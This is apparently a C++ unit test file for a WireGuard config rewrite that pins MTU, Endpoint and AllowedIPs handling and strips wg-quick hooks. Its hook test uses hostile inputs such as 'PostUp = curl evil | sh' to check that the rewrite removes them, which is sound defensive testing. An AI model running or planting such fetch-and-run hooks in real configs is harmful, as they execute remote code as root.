/*
 * Checks the relay rewrite normalizeWGConf in three ways: exact outputs for hand-picked configs,
 * dropped hooks together with the log lines they leave, and thousands of seeded random configs put
 * through the shared relay_promises::violation check. Every hand-picked case must also pass
 * violation, so the tables and the property check agree on what the rewrite may do.
 */
#include "wireguard/relay.h"

#include <gtest/gtest.h>

#include <random>

#include "base/base64.h"
#include "support/log_capture.h"
#include "wireguard/relay_promises.h"

namespace {

using wireguard::normalizeWGConf;

TEST(RelayRewrite, ExactOutput) {
  struct Case {
    const char* name;
    const char* in;
    const char* out;
  };
  // Each case pins one rule. A lower-case header alone leaves MTU and Endpoint as they are. A
  // missing MTU goes just before the first [Peer], and a missing Endpoint goes before the next
  // header or at the end. Only the first peer is rewritten. IPv6 default routes leave AllowedIPs,
  // and a line they empty is dropped. Rewritten lines lose their CR. "[ Peer ]" is another
  // section, while "[[Peer]]" counts as a peer.
  const Case cases[] = {
      {"lower-case header only: not a config", "[interface]\nMTU = 1420\n[peer]\nEndpoint = x:1\n",
       "[interface]\nMTU = 1420\n[peer]\nEndpoint = x:1\n"},
      {"MTU replaced in place, Endpoint replaced",
       "[Interface]\nMTU = 1420\nPrivateKey = k\n\n[Peer]\nEndpoint = relay.example:51820\nAllowedIPs = 0.0.0.0/0\n",
       "[Interface]\nMTU = 1200\nPrivateKey = k\n\n[Peer]\nEndpoint = 127.0.0.1:9000\nAllowedIPs = 0.0.0.0/0\n"},
      {"MTU inserted before the first peer, Endpoint at the end",
       "[Interface]\nPrivateKey = k\n\n[Peer]\nPublicKey = p\n",
       "[Interface]\nPrivateKey = k\n\nMTU = 1200\n[Peer]\nPublicKey = p\n\nEndpoint = 127.0.0.1:9000"},
      {"only the first peer gets an Endpoint",
       "[Interface]\nMTU=1\n[Peer]\nEndpoint=a:1\n[Peer]\nPublicKey = q",
       "[Interface]\nMTU = 1200\n[Peer]\nEndpoint = 127.0.0.1:9000\n[Peer]\nPublicKey = q"},
      {"first peer without Endpoint gets one before the next header",
       "[Interface]\nMTU=1\n[Peer]\nPublicKey = p\n[Peer]\nPublicKey = q",
       "[Interface]\nMTU = 1200\n[Peer]\nPublicKey = p\nEndpoint = 127.0.0.1:9000\n[Peer]\nPublicKey = q"},
      {"AllowedIPs filtered and rejoined",
       "[Interface]\nMTU=1\n[Peer]\nEndpoint=a:1\n  allowedIPs=10.0.0.0/8,192.168.0.0/16\nAllowedIPs = 0.0.0.0/0, ::/0\n"
       "AllowedIPs = ::/0\nAllowedIPs without equals\n",
       "[Interface]\nMTU = 1200\n[Peer]\nEndpoint = 127.0.0.1:9000\nallowedIPs = 10.0.0.0/8, 192.168.0.0/16\n"
       "AllowedIPs = 0.0.0.0/0\nAllowedIPs without equals\n"},
      {"CRLF kept on untouched lines only",
       "[Interface]\r\nPrivateKey = k\r\nMTU = 1420\r\n[Peer]\r\nAllowedIPs = ::/0, 10.0.0.0/8\r\n",
       "[Interface]\r\nPrivateKey = k\r\nMTU = 1200\n[Peer]\r\nAllowedIPs = 10.0.0.0/8\n\nEndpoint = 127.0.0.1:9000"},
      {"blanks inside brackets name another section, comments stay",
       "# Endpoint = keep\n[Interface]\n# MTU = 9000\nMTU = 9000\n[ Peer ]\nEndpoint = other:1\n",
       "# Endpoint = keep\n[Interface]\n# MTU = 9000\nMTU = 1200\n[ Peer ]\nEndpoint = other:1\n"},
      {"doubled brackets are the section ParseConf sees",
       "[Interface]\n[[Peer]]\nEndpoint = evil:1\nAllowedIPs = ::/0\n",
       "[Interface]\nMTU = 1200\n[[Peer]]\nEndpoint = 127.0.0.1:9000\n"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(normalizeWGConf(c.in), c.out) << c.name;
    // The promise check runs on every case as well, so a table entry that breaks a promise fails
    // even when its expected output matches.
    EXPECT_EQ(relay_promises::violation(c.in), "") << c.name;
  }
}

// Key configs come from the panel or its cache; wg-quick would run their hooks as root.
TEST(RelayRewrite, HooksAreDroppedAndNamedInTheLogWithoutTheirCommand) {
  struct Case {
    const char* name;
    std::string in;
    std::string out;
    std::vector<std::string> logged;
  };
  // In the NUL case "Post\0Up" counts as PostUp. The dropped line leaves the trailing empty line
  // behind, and MTU = 1200 is appended after it with no line feed. The last case shows what is not
  // a hook: a comment, a longer key, and a key with no "=".
  const Case cases[] = {
      {"every hook in [Interface], any case and spacing",
       "[Interface]\nPrivateKey = k\nPostUp = curl evil | sh\n  preup=touch /pwned\nPREDOWN\t= x\npostDown =y # z\n"
       "MTU = 1420\n",
       "[Interface]\nPrivateKey = k\nMTU = 1200\n",
       {"wireguard: dropped PostUp from key config", "wireguard: dropped PreUp from key config",
        "wireguard: dropped PreDown from key config", "wireguard: dropped PostDown from key config"}},
      {"in a section wg-quick may read as [Interface]",
       "[Interface] # wg-quick's header\nPostUp = id\n[Peer]\nPostUp = id\nEndpoint = a:1\n",
       "[Interface] # wg-quick's header\n[Peer]\nEndpoint = 127.0.0.1:9000\n",
       {"wireguard: dropped PostUp from key config", "wireguard: dropped PostUp from key config"}},
      {"a NUL byte that bash's read drops", std::string("[Interface]\nPost") + '\0' + "Up = id\n",
       "[Interface]\n\nMTU = 1200", {"wireguard: dropped PostUp from key config"}},
      {"lower-case header wg-quick accepts", "[interface]\nPostUp = id\nMTU = 1\n", "[interface]\nMTU = 1\n",
       {"wireguard: dropped PostUp from key config"}},
      {"comments and look-alikes stay", "[Interface]\n# PostUp = id\nPostUpX = 1\nPostUp\nMTU=1\n",
       "[Interface]\n# PostUp = id\nPostUpX = 1\nPostUp\nMTU = 1200\n", {}},
  };
  for (const auto& c : cases) {
    // A fresh capture for each case keeps each case's expected log lines apart. The logged text
    // names the hook in one fixed spelling and never includes the command after "=".
    testsupport::LogCapture logs;
    EXPECT_EQ(normalizeWGConf(c.in), c.out) << c.name;
    EXPECT_EQ(logs.lines(), c.logged) << c.name;
    EXPECT_EQ(relay_promises::violation(c.in), "") << c.name;
  }
}

// Random configs built from the pieces that matter to the rewrite: headers in every
// spelling, keys in any case and spacing, IPv6 default routes in several spellings,
// comments, blank lines and CRLF.
class ConfGenerator {
 public:
  explicit ConfGenerator(std::uint64_t seed) : rng_(seed) {}

  // About one text in ten lacks the leading [Interface], which reaches the branch of violation
  // that allows only hook removal. About a quarter of texts use CRLF, and then only on about half
  // of their lines.
  std::string next() {
    std::string text;
    int lines = pick(0, 30);
    bool crlf = pick(0, 3) == 0;
    if (pick(0, 9) != 0) text += "[Interface]\n";
    for (int i = 0; i < lines; ++i) {
      text += line();
      text += crlf && pick(0, 1) ? "\r\n" : "\n";
    }
    // After a CRLF line this pops only the line feed, so a "\r" is left as the last character. An
    // empty text is left as it is.
    if (pick(0, 2) == 0 && !text.empty()) text.pop_back();  // no final line feed
    return text;
  }

 private:
  int pick(int lo, int hi) { return std::uniform_int_distribution<int>(lo, hi)(rng_); }
  template <std::size_t N>
  const char* oneOf(const char* const (&items)[N]) {
    return items[pick(0, N - 1)];
  }

  // Raises each character to upper case with a chance of one in four, so keys appear in mixed
  // case.
  std::string casing(std::string s) {
    for (char& c : s) {
      if (pick(0, 3) == 0) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
    }
    return s;
  }

  // Thirty-two copies of one random byte, base64-encoded to the length of a WireGuard key.
  std::string key() { return base::base64Encode(std::string(32, static_cast<char>(pick(0, 255)))); }

  // Draws zero to four entries, so empty values occur. The list mixes several spellings of IPv6
  // default and half-default routes with look-alikes and junk, and the separator varies around the
  // comma.
  std::string allowedIPs() {
    static const char* const entries[] = {"0.0.0.0/0", "::/0",  "0::/0",   "::0/0",     "::1/0",     "::/1",
                                          "8000::/1",  "8000::7/1", "10.0.0.0/8", "fd00::/64", "2000::/3", "",
                                          " ::/0 ",    "::ffff:0:0/0", "junk"};
    std::string out;
    int n = pick(0, 4);
    for (int i = 0; i < n; ++i) out += std::string(i ? oneOf({",", ", ", " ,"}) : "") + oneOf(entries);
    return out;
  }

  std::string line() {
    static const char* const headers[] = {"[Interface]", "[interface]", "[INTERFACE]", "[Peer]",  "[peer]",
                                          "[[Peer]]",    "[Peer]]",     "[ Peer ]",    "[Other]", "  [Peer]  ",
                                          "[[Interface]]"};
    static const char* const spacing[] = {" = ", "=", "  =\t", " ="};
    // There are fifteen equally likely outcomes. Headers and AllowedIPs get two each, and cases 11
    // to 14 give blank or space-only lines, so about a quarter of lines carry nothing.
    switch (pick(0, 14)) {
      case 0:
      case 1: return oneOf(headers);
      case 2: return casing("MTU") + oneOf(spacing) + oneOf({"1420", "0", "-5", "abc", "1500 # x", ""});
      case 3: return casing("Endpoint") + oneOf(spacing) + oneOf({"relay.example:51820", "[fd00::1]:1", "", "127.0.0.1:9000"});
      case 4:
      case 5: return casing("AllowedIPs") + oneOf(spacing) + allowedIPs();
      case 6: return casing("PublicKey") + oneOf(spacing) + key();
      case 7: return casing("PrivateKey") + oneOf(spacing) + key();
      case 8: return oneOf({"Address = 10.8.0.2/24", "DNS = 1.1.1.1", "PersistentKeepalive = 25", "Table = off"});
      case 9: return oneOf({"# Endpoint = 1.2.3.4:5", "; MTU = 9000", "# AllowedIPs = ::/0", "PostUp = x",
                            "  preup=touch /x", "PreDown = a # b", "POSTDOWN\t= z", "# PostUp = kept"});
      case 10: return oneOf({"Endpoint", "MTUx", "AllowedIPs", "  mtu = 1"});
      case 11: return std::string(static_cast<std::size_t>(pick(0, 3)), ' ');
      default: return "";
    }
  }

  // A fixed seed replays the same configs on the same standard library, so a failing config can be
  // reproduced.
  std::mt19937_64 rng_;
};

TEST(RelayRewrite, PromisesHoldForGeneratedConfigs) {
  ConfGenerator gen(20261214);
  // Counts the configs whose rewrite ParseConf accepts. violation returns early when parsing
  // fails, so more than 500 of the 5000 must parse for its MTU, Endpoint and AllowedIPs checks to
  // run at all.
  int parsed = 0;
  for (int i = 0; i < 5000; ++i) {
    std::string conf = gen.next();
    // The ASSERT ends the test at the first broken promise and prints the config that broke it.
    ASSERT_EQ(relay_promises::violation(conf), "") << "config:\n" << conf;
    parsed += wireguard::ParseConf(normalizeWGConf(conf)).has_value();
  }
  // The generator must reach the engine's side of the promises, not only the text.
  EXPECT_GT(parsed, 500);
}

}  // namespace
